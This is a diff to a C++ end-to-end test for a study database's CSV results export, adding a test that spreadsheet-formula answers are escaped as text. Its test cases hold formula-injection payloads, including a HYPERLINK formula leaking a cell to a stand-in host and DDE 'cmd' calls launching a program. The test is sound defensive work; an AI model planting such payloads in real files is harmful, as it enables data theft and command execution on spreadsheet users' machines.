@@ -7,6 +7,7 @@
 
 #include <sstream>
 
+#include "platform/json_text.h"
 #include "tests/e2e/sample_study.h"
 #include "tests/support/server_kinds.h"
 
@@ -41,6 +42,7 @@ class ResultsCommandTest : public ::testing::TestWithParam<studydb::ServerKind> 
         "(2, 1, 'u2', '2024-03-06 20:00:00', '2024-03-06 20:05:00', 'P102', 'Evening'), "
         "(3, 1, 'u3', '2024-03-06 21:00:00', '2024-03-06 21:00:00', 'P101', 'Alarm Audit')");
     // The participants live on UTC: the handheld's times are the instants.
+    sample.study().connection().Execute("DELETE FROM tbl_ParticipantZone");
     sample.study().connection().Execute(
         "INSERT INTO tbl_ParticipantZone (ParticipantCode, TimeZone) VALUES ('P101', 'UTC'), "
         "('P102', 'UTC')");
@@ -119,6 +121,44 @@ TEST_P(ResultsCommandTest, PythonReadsTheCsvBackToTheStoredValues) {
       row("M5", "\"caf\\u00e9 \\u00e9\"", "07:31:00") + row("M2", "\"second\"", "07:33:00") + "]";
   EXPECT_EQ(Python(kReadCsv, csv), Python(kToJson, expected)) << csv;
   EXPECT_NE(csv.find("\r\n"), std::string::npos);
+}
+
+// Free-text answers a spreadsheet would run as formulas open as text; numbers
+// stay numbers; --raw gives the bytes as stored.
+TEST_P(ResultsCommandTest, AnswersThatReadAsFormulasOpenAsText) {
+  const struct {
+    const char* answer;
+    const char* guarded;
+  } cases[] = {
+      {"=HYPERLINK(\"http://x.example/?leak=\"&B2,\"Click\")",
+       "'=HYPERLINK(\"http://x.example/?leak=\"&B2,\"Click\")"},
+      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
+      {"-2+3", "'-2+3"},
+      {"\tindented", "'\tindented"},
+      {"-9999", "-9999"},
+      {"+4.5e1", "+4.5e1"},
+      {"plain = text", "plain = text"},
+  };
+  for (const auto& c : cases) {
+    sample.study().connection().Execute(
+        "INSERT INTO tbl_Result (SessionID, ResultTime, Item, result) VALUES (2, "
+        "'2024-03-06 20:03:00', 'E9', ?)",
+        {c.answer});
+  }
+  const char* readAnswers =
+      "import csv, json, sys\n"
+      "rows = list(csv.DictReader(sys.stdin))\n"
+      "print(json.dumps([r['answer'] for r in rows if r['item'] == 'E9']))\n";
+  std::string guarded = "[", raw = "[";
+  for (const auto& c : cases) {
+    const char* separator = guarded.size() > 1 ? ", " : "";
+    guarded += separator + platform::JsonString(c.guarded);
+    raw += separator + platform::JsonString(c.answer);
+  }
+  const auto json = [&](const std::string& list) { return Python(kToJson, list + "]"); };
+  EXPECT_EQ(Python(readAnswers, Results({"--participant", "P102"})), json(guarded));
+  EXPECT_EQ(Python(readAnswers, Results({"--participant", "P102", "--raw"})), json(raw));
 }
 
 TEST_P(ResultsCommandTest, FiltersPickEachRowByItsOwnTime) {
